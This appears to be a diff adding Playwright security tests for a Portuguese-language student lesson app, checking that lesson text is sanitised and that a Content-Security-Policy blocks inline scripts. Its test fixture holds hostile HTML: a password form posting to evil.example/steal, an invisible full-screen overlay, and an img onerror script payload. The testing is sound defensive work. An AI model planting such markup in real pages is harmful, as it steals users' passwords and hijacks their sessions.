@@ -1,0 +1,78 @@
+import { expect, type Page, test } from '../fixtures';
+import { demo } from '../support/demo-logins';
+
+// A lesson step's text as an attacker would write it: a form that asks for the password, a
+// full-screen layer over the app, a style that hides everything.
+const hostileText =
+  '<p>Para continuar, confirme sua senha:</p>' +
+  '<form action="https://evil.example/steal" method="post"><input type="password" name="senha">' +
+  '<button>Confirmar</button></form>' +
+  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background-color:rgba(255,255,255,0.01)">.</div>' +
+  '<style>button { visibility: hidden }</style>' +
+  '<img src="x" onerror="document.title=\'owned\'">';
+
+const stepsPage = (page: Page) => page.locator('[data-route="/topics/"]');
+
+test.describe('content security', () => {
+  test.beforeEach(async ({ page, signedIn }) => {
+    await signedIn(page, demo.anaClara);
+  });
+
+  test('a step whose text holds a form and an overlay shows neither, and "Próximo" still answers taps', async ({
+    page,
+  }) => {
+    // the service's real steps of the lesson, the first one's text replaced
+    await page.route('**/api/student/class/*/topic', async (route) => {
+      const response = await route.fetch();
+      const body = (await response.json()) as { data: Array<Record<string, unknown>> };
+      const [first] = body.data;
+      if (first) first.TEXTO = hostileText;
+      await route.fulfill({ response, json: body });
+    });
+    await page.goto('/');
+    await page.getByRole('button', { name: /Matemática/ }).click();
+    await page.getByRole('button', { name: /^Aulas/ }).click();
+    await page.getByRole('button', { name: /^Equações do 1º grau / }).click();
+
+    await expect(stepsPage(page).getByText('Para continuar, confirme sua senha:')).toBeVisible();
+    await expect(page.locator('form, input[type="password"], style:not(head style)')).toHaveCount(0);
+    const layers = await stepsPage(page)
+      .locator('*')
+      .evaluateAll(
+        (elements) => elements.filter((element) => getComputedStyle(element).position === 'fixed').length,
+      );
+    expect(layers).toBe(0);
+
+    await stepsPage(page).getByRole('button', { name: 'Próximo', exact: true }).tap();
+    await expect(
+      stepsPage(page).getByRole('heading', { name: 'A balança em equilíbrio', level: 2 }),
+    ).toBeVisible();
+    await expect(page).not.toHaveTitle('owned');
+  });
+
+  test('the page comes with its policy, and a script put into the page is refused', async ({ page }) => {
+    const response = await page.goto('/');
+    const policy = response?.headers()['content-security-policy'] ?? '';
+    expect(policy).toContain("script-src 'self'");
+    expect(policy).toContain("frame-ancestors 'none'");
+    expect(policy).toContain("form-action 'none'");
+    await expect(page.locator('meta[http-equiv="Content-Security-Policy"]')).toHaveAttribute(
+      'content',
+      /object-src 'none'/,
+    );
+    await expect(page.getByRole('button', { name: /Matemática/ })).toBeVisible();
+
+    const refused = await page.evaluate(
+      () =>
+        new Promise<{ directive: string; ran: boolean }>((resolve) => {
+          document.addEventListener('securitypolicyviolation', (event) =>
+            resolve({ directive: event.effectiveDirective, ran: 'inlineRan' in window }),
+          );
+          const script = document.createElement('script');
+          script.textContent = 'window.inlineRan = true';
+          document.body.append(script);
+        }),
+    );
+    expect(refused).toEqual({ directive: 'script-src-elem', ran: false });
+  });
+});
